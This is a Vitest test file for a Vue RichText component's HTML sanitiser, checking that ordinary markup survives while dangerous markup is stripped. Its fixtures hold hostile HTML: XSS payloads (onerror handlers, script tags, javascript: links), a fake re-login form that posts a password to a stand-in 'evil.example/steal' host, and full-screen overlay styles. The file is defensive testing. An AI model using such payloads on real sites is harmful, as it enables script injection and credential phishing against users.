// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest'
import { flushPromises, mount } from '@vue/test-utils'
import RichText from './RichText.vue'

describe('RichText', () => {
  it('keeps ordinary markup and drops scripts, handlers, javascript links and style sheets', async () => {
    const html =
      '<p style="color:red">规则<b>一</b></p><img src="/a.png" onerror="alert(1)">' +
      '<script>alert(2)</script><a href="javascript:alert(3)">x</a><style>body{display:none}</style>'
    const wrapper = mount(RichText, { props: { html } })
    // Nothing unsanitised shows while the sanitiser loads.
    expect(wrapper.element.innerHTML).toBe('')
    // Polls until markup appears. The checks for absent elements below would also pass on an empty
    // root, so they mean nothing before this.
    await vi.waitFor(() => expect(wrapper.element.innerHTML).not.toBe(''), { timeout: 5000 })
    const el = wrapper.element
    // The attribute must come back character for character; a style rewritten through the DOM
    // would read `color: red;` and fail.
    expect(el.querySelector('p')?.getAttribute('style')).toBe('color:red')
    expect(el.querySelector('b')?.textContent).toBe('一')
    expect(el.querySelector('img')?.getAttribute('src')).toBe('/a.png')
    expect(el.querySelector('img')?.hasAttribute('onerror')).toBe(false)
    expect(el.querySelector('script')).toBeNull()
    expect(el.querySelector('style')).toBeNull()
    // Passes whether the link, its href or only the script address was removed; the fallback turns
    // a missing value into text that can be searched.
    expect(el.querySelector('a')?.getAttribute('href') ?? '').not.toContain('javascript')
  })

  it('renders nothing for missing markup', async () => {
    const wrapper = mount(RichText, { props: { html: null } })
    await flushPromises()
    expect(wrapper.element.innerHTML).toBe('')
  })

  it('sanitises new markup at once once the sanitiser is there', async () => {
    const wrapper = mount(RichText, { props: { html: '<b>一</b>' } })
    // Waiting here ensures the sanitiser is loaded, so the change below needs just the one DOM
    // update that `setProps` awaits, with no polling.
    await vi.waitFor(() => expect(wrapper.element.innerHTML).toBe('<b>一</b>'), { timeout: 5000 })
    await wrapper.setProps({ html: '<i onclick="x()">二</i>' })
    expect(wrapper.element.innerHTML).toBe('<i>二</i>')
  })

  /** The sanitised markup, once the sanitiser has loaded. */
  async function rendered(html: string): Promise<Element> {
    const wrapper = mount(RichText, { props: { html } })
    // Markup that sanitises to nothing would time out here, so callers must pass input that leaves
    // some output.
    await vi.waitFor(() => expect(wrapper.element.innerHTML).not.toBe(''), { timeout: 5000 })
    return wrapper.element
  }

  it('drops forms and their controls, which could pose as the app’s own sign-in', async () => {
    const html =
      '<form action="https://evil.example/steal"><p>请重新登录</p><input name="password" type="password">' +
      '<button>登录</button><textarea></textarea><select><option>1</option></select></form>'
    const el = await rendered(html)
    expect(el.querySelector('form, input, button, textarea, select, option')).toBeNull()
    // The paragraph sat inside the form, so removing the form must not take its contents along.
    expect(el.textContent).toContain('请重新登录')
  })

  // The cases vary letter case, declaration order and `!important`. Each also sets a red colour,
  // which shows that the rest of the style survives.
  it.each([
    'position:fixed;inset:0;z-index:9999;color:red',
    'POSITION: FIXED; color: red',
    'color:red; position: sticky; top: 0',
    'position:absolute !important;color:red',
  ])('takes the positioning out of style="%s" and keeps the rest', async (style) => {
    const el = await rendered(`<div style="${style}">x</div>`)
    // Selectors match against the whole tree, so the root itself can count as the outer div while
    // the search returns only the one inside it.
    const div = el.querySelector('div div, div > div') as HTMLElement
    expect(div.style.position).toBe('')
    expect(div.style.color).toBe('red')
  })

  it('drops dialogs, popovers and class names, keeping their text in the flow', async () => {
    const el = await rendered(
      '<dialog open style="position:fixed;width:100vw;height:100vh">中奖了</dialog>' +
        '<div popover="manual" class="van-overlay">请重新登录</div>',
    )
    expect(el.querySelector('dialog, [popover], [class]')).toBeNull()
    expect(el.textContent).toBe('中奖了请重新登录')
  })

  // Each row holds a style, the properties that must survive and those that must be gone. Values
  // matter as well as names: `font-size:14px` stays but `200px` goes, and `margin-left:auto` stays
  // while `margin-top:4000px` goes.
  it.each([
    ['position:relative;top:-400px;color:red', { color: 'red' }, ['position', 'top']],
    ['margin:-200px 0 0;padding:8px', { paddingTop: '8px', paddingLeft: '8px' }, ['marginTop']],
    [
      'transform:translateY(-500px);float:left;font-weight:bold',
      { fontWeight: 'bold' },
      ['transform', 'float'],
    ],
    [
      'width:100vw;height:100vh;z-index:9;text-align:center',
      { textAlign: 'center' },
      ['width', 'height', 'zIndex'],
    ],
    ['font-size:200px;margin-top:4000px;margin-left:auto', { marginLeft: 'auto' }, ['fontSize', 'marginTop']],
    ['font-size:14px;margin-bottom:1em;color:var(--x)', { fontSize: '14px', marginBottom: '1em' }, ['color']],
    ['inset:0;display:block;overflow:visible', {}, ['inset', 'display', 'overflow']],
  ] as const)('keeps of style="%s" only the text flow within bounds', async (style, kept, dropped) => {
    const p = (await rendered(`<p style="${style}">x</p>`)).querySelector('p') as HTMLElement
    // Compares only the listed properties, so the last row's empty object proves nothing and its
    // dropped list does the work.
    expect(p.style).toMatchObject(kept)
    // `getPropertyValue` wants hyphenated names, so `marginTop` is looked up as `margin-top`; an
    // unset property reads as empty text.
    for (const name of dropped)
      expect(p.style.getPropertyValue(name.replace(/[A-Z]/g, (c) => `-${c.toLowerCase()}`))).toBe('')
  })
})
